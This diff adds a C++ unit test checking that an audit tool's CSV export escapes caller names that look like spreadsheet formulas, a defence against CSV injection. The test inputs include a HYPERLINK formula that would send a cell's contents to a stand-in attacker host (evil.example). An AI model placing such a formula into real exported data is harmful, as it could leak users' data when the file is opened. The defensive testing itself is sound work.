@@ -155,6 +155,24 @@ TEST_F(AuditTest, WritesCsvAsRfc4180AndTextsAsUtf8) {
     EXPECT_EQ(rows.at("Broken Row")["outcome"], "refused");
 }
 
+TEST_F(AuditTest, WritesANameThatLooksLikeAFormulaAsText) {
+    AddCaller("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")", 10, 0, 0, 0, 0);
+    AddCaller("@SUM(1+1)", 10, 0, 0, 0, 0);
+    AddCaller("-1+2", 10, 0, 0, 0, 0);
+    const ProgramResult csv = Audit({"--format", "csv"});
+    ASSERT_EQ(csv.status, 0) << csv.err;
+    for (const std::string row : {
+             "\r\n\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\",10,1,0,50,,,0,,,keep,,,\r\n",
+             "\r\n'@SUM(1+1),10,1,0,50,,,0,,,keep,,,\r\n",
+             "\r\n'-1+2,10,1,0,50,,,0,,,keep,,,\r\n",
+             // Figures are as they were.
+             "\r\nSam Sample,20,1,0,,400,80,,10,2,lower,19,17,\r\n",
+         })
+        EXPECT_NE(csv.out.find(row), std::string::npos) << row << "\n" << csv.out;
+    // The other formats hold the name as it is.
+    EXPECT_EQ(AuditJson().count("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")"), 1u);
+}
+
 TEST_F(AuditTest, ShowsAProposalBesideTodayAndCountsWhatItChanges) {
     // Tier 1 moves from 20 to 10: Sam (20) is no longer lowered, Ann (19) no
     // longer raised, and Dot (10) now sits at a tier.
